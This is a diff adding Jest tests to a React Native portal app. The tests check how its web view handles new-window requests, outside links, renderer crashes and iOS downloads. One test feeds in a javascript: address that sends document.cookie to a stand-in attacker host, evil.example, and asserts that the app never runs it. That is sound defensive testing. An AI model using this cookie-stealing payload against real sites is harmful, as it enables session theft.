@@ -4,6 +4,7 @@ import MessageQueue from 'react-native/Libraries/BatchedBridge/BatchedBridge';
 import { MD3DarkTheme, MD3LightTheme } from 'react-native-paper';
 import type { ReactTestInstance } from 'react-test-renderer';
 import RNCWebViewModule from 'react-native-webview/lib/NativeRNCWebViewModule';
+import { Commands } from 'react-native-webview/lib/RNCWebViewNativeComponent';
 
 import { launcher } from '../test/device';
 import { watchLaunches } from '../test/launches';
@@ -176,5 +177,122 @@ describe(`the portal screen on ${Platform.OS}`, () => {
     });
     expect(nativeWebView()).toBe(before);
     expect(nativeWebView().props.source).toBe(source);
+  });
+});
+
+describe(`paths around the rule on ${Platform.OS}`, () => {
+  const openWindow = (targetUrl: string) =>
+    act(() => nativeWebView().props.onOpenWindow({ nativeEvent: { targetUrl } }));
+  const injected = () =>
+    jest.mocked(Commands.injectJavaScript).mock.calls.map(([, script]) => script);
+
+  it('keeps multiple-window support on, so new windows reach the app', () => {
+    startApp();
+    expect(nativeWebView().props.hasOnOpenWindowEvent).toBe(true);
+    if (Platform.OS === 'android')
+      expect(nativeWebView().props.setSupportMultipleWindows).toBe(true);
+  });
+
+  it('loads a portal page asked for in a new window in the one web view', async () => {
+    const launches = watchLaunches();
+    startApp();
+
+    openWindow(`https://${portalHost}/forms?id="1"`);
+    await settle();
+
+    expect(injected()).toEqual([
+      `window.location.assign("https://${portalHost}/forms?id=\\"1\\"");true;`,
+    ]);
+    expect(launches.urls()).toEqual([]);
+  });
+
+  it('hands an outside page asked for in a new window to the device', async () => {
+    startApp();
+
+    openWindow('https://www.example.org/terms');
+    await settle();
+
+    expect(injected()).toEqual([]);
+    expect(launcher.openURL.mock.calls).toEqual([['https://www.example.org/terms']]);
+  });
+
+  it('never runs a script address from a new-window request, whatever its host', async () => {
+    const launches = watchLaunches();
+    startApp();
+
+    openWindow(`javascript://${portalHost}/%0Afetch('https://evil.example/?'+document.cookie)`);
+    await settle();
+
+    expect(injected()).toEqual([]);
+    expect(launches.urls()).toEqual([]);
+  });
+
+  it('prevents an address the parser cannot read and hands it on as reported', async () => {
+    const launches = watchLaunches();
+    launcher.canOpenURL.mockResolvedValue(false);
+    startApp();
+
+    expect(navigateTo('https://[portal/')).toBe(false);
+
+    expect(launches.urls()).toEqual(['https://[portal/']);
+    await expect(launches.outcome(0)).rejects.toThrow('Could not launch https://[portal/');
+  });
+
+  if (Platform.OS === 'ios') {
+    it('reloads the page when iOS ends the web content process, and only then', () => {
+      startApp();
+      navigateTo(`https://${portalHost}/news`);
+      expect(Commands.reload).not.toHaveBeenCalled();
+
+      act(() => nativeWebView().props.onContentProcessDidTerminate({ nativeEvent: {} }));
+
+      expect(Commands.reload).toHaveBeenCalledTimes(1);
+    });
+  } else {
+    it.each([
+      ['the page it showed', `https://${portalHost}/news`, `https://${portalHost}/news`],
+      ['the start address when it showed none', undefined, portalStartUrl],
+      ['the start address when it showed an outside page', 'https://evil.example/', portalStartUrl],
+    ])('replaces a web view whose renderer Android ended, at %s', (_name, url, expected) => {
+      startApp();
+      const before = nativeWebView();
+
+      act(() => before.props.onRenderProcessGone({ nativeEvent: { url, didCrash: false } }));
+
+      expect(nativeWebView()).not.toBe(before);
+      expect(nativeWebView().props.source).toEqual({ uri: expected });
+      expect(Commands.reload).not.toHaveBeenCalled();
+    });
+  }
+});
+
+// Android hands downloads to its download manager natively; iOS leaves them to the app.
+(Platform.OS === 'ios' ? describe : describe.skip)('downloads on iOS', () => {
+  const download = (downloadUrl: string) =>
+    act(() => nativeWebView().props.onFileDownload({ nativeEvent: { downloadUrl } }));
+
+  it('hands a download the web view cannot show to the device', async () => {
+    startApp();
+    expect(nativeWebView().props.hasOnFileDownload).toBe(true);
+
+    download(`https://${portalHost}/files/payslips-2026.zip`);
+    await settle();
+
+    expect(launcher.openURL.mock.calls).toEqual([
+      [`https://${portalHost}/files/payslips-2026.zip`],
+    ]);
+  });
+
+  it('logs "Could not launch " and the address when no app takes the download', async () => {
+    const launches = watchLaunches();
+    launcher.canOpenURL.mockResolvedValue(false);
+    startApp();
+
+    download(`https://${portalHost}/files/report.xyz`);
+
+    await expect(launches.outcome(0)).rejects.toThrow(
+      `Could not launch https://${portalHost}/files/report.xyz`,
+    );
+    expect(launcher.openURL).not.toHaveBeenCalled();
   });
 });
